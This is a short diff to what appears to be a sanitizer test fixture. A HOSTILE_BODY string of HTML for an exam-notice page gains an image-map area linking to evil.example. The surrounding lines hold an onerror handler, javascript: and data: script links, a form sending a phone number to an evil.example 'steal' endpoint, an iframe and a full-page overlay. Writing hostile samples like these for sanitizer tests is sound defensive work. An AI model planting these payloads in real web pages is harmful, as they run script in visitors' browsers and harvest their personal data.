@@ -76,6 +76,8 @@ const HOSTILE_BODY =
   '<img src="/vlmr/upload/post/missing.jpg" onerror="window.__noticeOnerror = true">' +
   '<p><a href="javascript:window.__noticeLink = true">点击查看考场地图</a></p>' +
   '<p><a href="data:text/html,<script>alert(1)</script>">下载须知</a></p>' +
+  '<p><img src="/vlmr/upload/post/1.jpg" alt="考场平面图" width="200" height="120" usemap="#exam-map">' +
+  '<map name="exam-map"><area shape="rect" coords="0,0,200,120" href="https://evil.example/area" alt="东门入口"></map></p>' +
   '<form action="https://evil.example/steal"><input name="phone"><button>提交</button></form>' +
   '<iframe src="https://evil.example/frame"></iframe>' +
   '<p style="position:fixed;top:0;left:0;width:100%;height:100%;background:#fff">考场地址：星城训练场东门</p>';
